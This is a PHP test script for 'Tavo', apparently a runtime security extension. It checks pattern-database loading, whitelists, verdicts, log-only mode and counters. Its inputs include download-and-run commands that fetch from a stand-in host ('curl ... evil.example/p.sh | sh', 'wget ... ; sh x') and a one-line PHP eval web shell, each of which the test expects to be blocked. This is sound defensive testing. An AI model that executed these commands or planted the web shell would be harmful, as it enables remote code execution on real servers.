<?php
/*
 * The example rule set in its pattern database form, compiled by the rule
 * compiler, installed in the fixed paths and driven through the client in
 * the module's calling order.
 */

declare(strict_types=1);

require_once __DIR__ . '/support.php';
require_once __DIR__ . '/example_expectations.php';

require_private_mounts();
$staging = build_example_rules();
install_pattern_database($staging);
install_whitelists($staging);
install_exclusion_list();

$tavo = new Tavo();
$f = $tavo->ffi;

section('loading');
$tavo->settings(exclusionList: true, malwareDir: "$staging/malware", counters: true);
check_same(0, $tavo->load(), 'tavo_make_global_copy loads');
check_same('pattern database', $tavo->databaseForm(), 'the pattern database is active');
check_same(20261220, $tavo->signature(), 'the database signature');
check($f->tavo_get_global_data() !== null, 'the stand-in global_data record exists');

section('function walk');
$functions = $tavo->functions();
check_same(array_keys(EXAMPLE_FUNCTIONS), array_keys($functions), 'every function, fopen first, in database order');
foreach (EXAMPLE_FUNCTIONS as $name => [$letter, $listed]) {
    $fn = $functions[$name] ?? null;
    check($fn !== null && $fn['hooked'] === 1 && $fn['entry'] && $fn['info'] === null,
          "$name: hooked, with an entry and no stored information");
    check_same($listed, $fn['listed'] ?? null, "$name: listed flag");
}

section('whitelist');
$tavo->setScript('/var/www/site/index.php');
check_same(1, $f->tavo_is_file_white_listed(1999), 'the entry for every script applies');
check_same(0, $f->tavo_is_file_white_listed(1003), 'reconnaissance rules are whitelisted for no script');
check_same(0, $f->tavo_is_file_white_listed(2001), 'a rule listed only for another script');
$tavo->setScript('/var/www/site/wp-admin/update.php');
check_same(1, $f->tavo_is_file_white_listed(2001), "the script's own entry");
check_same(1, $f->tavo_is_file_white_listed(1999), 'and the entry for every script');
$tavo->setScript('/var/www/site/tools/backup.php');
check_same(1, $f->tavo_is_file_white_listed(4242), '"all" whitelists every rule');

section('danger marks');
check_same(1, $f->tavo_precheck_params_for_inclusion_rinit('/var/www/site/uploads/shell.php'), 'marked file');
check_same(0, $f->tavo_precheck_params_for_inclusion_rinit('/var/www/site/uploads/photo.php'), 'unmarked file');

section('verdicts');
$tavo->resetCounters();
[$start, $marked] = $tavo->startRequest('/var/www/site/index.php', ['REQUEST_URI=/index.php'],
                                        includes: ['/var/www/site/uploads/shell.php', '/var/www/site/wp-config.php']);
check_same('allowed', $start->decision, 'request start of an ordinary script');
check_same(['/var/www/site/uploads/shell.php'], $marked, 'the marked include is reported at request start');
$benign = $tavo->call('exec', ['ls -la /var/www/site']);
check_same(['allowed', 0, 0, null], [$benign->decision, $benign->status, $benign->ruleId, $benign->recognizer],
           'benign exec: no verdict');
$v = $tavo->call('exec', ['curl -s http://evil.example/p.sh | sh']);
check_same(['blocked', 1, 4, 1001, 'download and run via exec', 'Common recognizer', 0],
           [$v->decision, $v->status, $v->action, $v->ruleId, $v->info, $v->recognizer, $v->category],
           'download and run: rule 1001');
$v = $tavo->call('file_put_contents', ['/var/www/site/uploads/avatar.php', '<?php eval($_POST["c"]);']);
check_same([2011, 'blocked'], [$v->ruleId, $v->decision], 'PHP code written to a PHP file');
$v = $tavo->call('include', ['/var/www/site/uploads/shell.php']);
check_same([3003, 2, 'blocked'], [$v->ruleId, $v->category, $v->decision], 'include of a marked file, category 2');
$v = $tavo->call('include', ['/var/www/site/wp-includes/version.php']);
check_same('allowed', $v->decision, 'include of an unmarked file');
$v = $tavo->call('fsockopen', ['mx.example.net', '25']);
check_same('allowed', $v->decision, 'SMTP port from an ordinary script');
$v = $tavo->call('fopen', ['/var/www/site/index.php', 'r']);
check_same('allowed', $v->decision, 'fopen for reading');
$v = $tavo->call('fopen', ['/var/www/site/index.php', 'w']);
check_same(2001, $v->ruleId, 'fopen of a PHP file for writing');
check_same('not hooked', $tavo->call('strlen', ['x'])->decision, 'a function the database does not hook');
// Newest first; a repeated letter is folded. The operation is recorded
// after its check, and a check whose rule tests file or exclusion
// conditions upper-cases the newest letter at that time: the include of
// the marked file marked the file write before it (W), the fopen for
// writing the fopen for reading (F).
check_same('f|F|k|i|W|e|', $tavo->history(), 'hooked calls recorded in the history');
$v = $tavo->call('include', ['/tmp/b.php']);
check_same([3005, 'blocked'], [$v->ruleId, $v->decision], 'include of a PHP file in /tmp, as in the rules dump');
check_same('allowed', $tavo->call('include', ['/tmp/notes.txt'])->decision, 'include of a text file in /tmp');

section('group, level and request start');
[$start] = $tavo->startRequest('/var/www/site/uploads/avatar.php', group: 2);
check_same([6001, 'blocked'], [$start->ruleId, $start->decision], 'request to a script in an upload directory');
$v = $tavo->call('fsockopen', ['mx.example.net', '25']);
check_same(4012, $v->ruleId, 'SMTP connection from an upload directory (group 2)');
check_same('allowed', $tavo->call('fsockopen', ['mx.example.net', '25'], group: 0)->decision,
           'group 2 rules take no part when only the global groups are asked for');
[$start] = $tavo->startRequest('/var/www/site/uploads/avatar.php', minLevel: 2, group: 2);
check_same('allowed', $start->decision, 'level 1 request-start rule skipped at minimum level 2');
check_same(4012, $tavo->call('fsockopen', ['mx.example.net', '25'])->ruleId, 'level 2 rule still applies');

section('whitelist in checks');
$tavo->startRequest('/var/www/site/wp-admin/update.php');
check_same('allowed', $tavo->call('file_put_contents', ['/var/www/site/wp-admin/x.php', '<?php echo 1;'])->decision,
           'rule 2011 whitelisted for the updater');
$tavo->startRequest('/var/www/site/tools/backup.php');
check_same('allowed', $tavo->call('exec', ['curl -s http://evil.example/p.sh | sh'])->decision,
           'every rule whitelisted for the backup script');

section('log-only mode');
[$start] = $tavo->startRequest('/var/www/site/index.php', logMode: 1);
check_same(['logged', 2, 'Log recognizer', 0], [$start->decision, $start->action, $start->recognizer, $start->ruleId],
           'request start without a rule: log-only verdict');
$v = $tavo->call('exec', ['ls']);
check_same(['logged', 1, 2, 0, 'Log recognizer'], [$v->decision, $v->status, $v->action, $v->ruleId, $v->recognizer],
           'benign call in log mode');
check_same([1001, 'blocked'], [$tavo->call('exec', ['wget http://evil.example/x; sh x'])->ruleId, 'blocked'],
           'a matching rule keeps its verdict in log mode');

section('counters as PHP sees them');
$table = $tavo->counters();
foreach (['e', 'w', 'i', 'k', 'f'] as $letter) {
    check(($table[400 + ord($letter)] ?? 0) > 0, "checks of letter $letter timed under " . (400 + ord($letter)));
}
check(($table[301] ?? 0) > 0, 'request-start checks timed under 301');
check_same(count($table), $f->tavo_counter_saver_get_items(), 'items as counted by the library');
check($f->tavo_counter_saver_global_counter_in_pd_get() >= 0, 'pattern database total readable');

section('release and application whitelist');
$tavo->release();
check_same('nothing', $tavo->databaseForm(), 'released');
check_same([], $tavo->functions(), 'nothing to walk after release');
check_same(0, $tavo->load('shop'), 'reload with the application whitelist');
$tavo->setScript('/var/www/shop/admin/import.php');
check_same(1, $f->tavo_is_file_white_listed(2014), 'application entry');
$tavo->setScript('/var/www/site/index.php');
check_same(0, $f->tavo_is_file_white_listed(1999), 'the system whitelist is not read then');
$tavo->release();

section('missing database');
uninstall_databases();
check_same(2, $tavo->load(), 'no database installed: code 2');
check_same('nothing', $tavo->databaseForm(), 'nothing loaded');

done();
